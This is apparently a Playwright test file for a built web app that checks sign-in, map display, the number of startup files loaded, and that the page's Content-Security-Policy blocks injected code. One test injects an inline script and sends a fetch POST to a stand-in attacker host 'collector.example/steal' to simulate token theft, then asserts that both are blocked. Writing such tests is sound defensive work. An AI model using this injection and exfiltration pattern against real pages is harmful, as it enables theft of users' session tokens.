import { spawn, execFileSync, type ChildProcess } from "node:child_process";
import { expect, test, APP_PORT, PASSWORD, SANDBOX } from "../account/signInRoad";

// The built app, served as it is deployed, under the Content-Security-Policy of its index.html:
// it works, and a script injected into the page neither runs nor sends anything elsewhere.

const PREVIEW_PORT = APP_PORT + 1000;
const PREVIEW = `http://127.0.0.1:${PREVIEW_PORT}`;
const OUT_DIR = ".reports/csp-build";
const BUILD_ENV = {
  ...process.env,
  VITE_API_URL: SANDBOX,
  VITE_AUTH_URL: `${SANDBOX}/authserver/`,
  VITE_GEO_URL: `${SANDBOX}/geo/`,
  VITE_ZONE_TILE_URL: `${SANDBOX}/tiles/zolto/arcgis/rest/services/ProdutoTileLayer/MapServer/tile/{z}/{y}/{x}?cacheKey=1`,
  VITE_BASE_TILE_URL: `${SANDBOX}/basemap/{z}/{x}/{y}.png`,
};

let preview: ChildProcess | null = null;

test.describe.configure({ mode: "serial" });

test.beforeAll(async () => {
  test.setTimeout(120_000);
  execFileSync("npx", ["vite", "build", "--outDir", OUT_DIR, "--emptyOutDir", "--logLevel", "error"], { env: BUILD_ENV, stdio: "inherit" });
  preview = spawn("npx", ["vite", "preview", "--outDir", OUT_DIR, "--port", String(PREVIEW_PORT), "--strictPort", "--bypass-lock"], { env: BUILD_ENV, stdio: "ignore", detached: true });
  await expect.poll(async () => fetch(PREVIEW).then((answer) => answer.ok).catch(() => false), { timeout: 60_000 }).toBe(true);
});

test.afterAll(() => {
  // The preview and the processes it started, as one group.
  if (preview?.pid) process.kill(-preview.pid);
});

test("the built app signs in and shows the map under its policy, and refuses an injected script", async ({ road, page, context }) => {
  await page.addInitScript(() => {
    const seen: string[] = [];
    (window as unknown as { violations: string[] }).violations = seen;
    document.addEventListener("securitypolicyviolation", (event) => seen.push(`${event.effectiveDirective} ${event.blockedURI}`));
    window.localStorage.setItem("tour_seen", "true");
  });
  await context.grantPermissions(["geolocation"]);
  await context.setGeolocation({ latitude: 38.706891, longitude: -9.127237 });
  const violations = () => page.evaluate(() => (window as unknown as { violations: string[] }).violations);

  await page.clock.install();
  const response = await page.goto(PREVIEW);
  expect(await response?.text()).toContain('http-equiv="Content-Security-Policy"');
  await road.passLanding();
  await road.signIn("ana.silva@zolto.test", PASSWORD);
  await expect(road.home()).toBeVisible();
  await expect(road.button("map_address")).not.toHaveText("");
  await expect(page.locator('img.leaflet-tile[src*="/basemap/"]').first()).toBeVisible();
  expect(await violations()).toEqual([]);

  // What an injection would try: run inline code, load a script, send the tokens away.
  const injected = await page.evaluate(async () => {
    const inline = document.createElement("script");
    inline.textContent = "window.ran = true";
    document.head.append(inline);
    const sent = await fetch("https://collector.example/steal", { method: "POST", body: "x" }).then(
      () => true,
      () => false,
    );
    return { ran: (window as unknown as { ran?: boolean }).ran === true, sent };
  });
  expect(injected).toEqual({ ran: false, sent: false });
  await expect.poll(violations).toEqual(expect.arrayContaining([expect.stringMatching(/^script-src/), expect.stringMatching(/^connect-src https:\/\/collector\.example/)]));
});

test("the built app's start comes in a few files, all of them in when the login page shows", async ({ road, page }) => {
  await page.addInitScript(() => {
    window.localStorage.setItem("tour_seen", "true");
    // The app's scripts and styles that had come when the login page was put on the screen, read
    // from the browser's own timing (the test's clock replaces `performance` after this script).
    const resources = performance.getEntriesByType.bind(performance, "resource");
    new MutationObserver((_, observer) => {
      if (!document.querySelector("section.page--active [data-page=login]")) return;
      const own = resources().map(({ name }) => new URL(name));
      (window as unknown as { beforeLogin: string[] }).beforeLogin = own.filter((url) => url.origin === location.origin && /\.(js|css)$/.test(url.pathname)).map((url) => url.pathname);
      observer.disconnect();
    }).observe(document, { childList: true, subtree: true, attributes: true });
  });
  await page.clock.install();
  await page.goto(PREVIEW);
  await road.passLanding();
  await expect(road.onPage("login")).toBeVisible();
  const beforeLogin = await page.evaluate(() => (window as unknown as { beforeLogin: string[] }).beforeLogin);
  // The entry with its styles and the bundler's helpers; the start; the login page with the
  // choice of the first page, the bars and the dialogs, with their styles.
  expect(beforeLogin.length).toBeLessThanOrEqual(8);
  expect(beforeLogin.filter((path) => /\/(start|start-pages)-[\w-]+\.js$/.test(path))).toHaveLength(2);
});
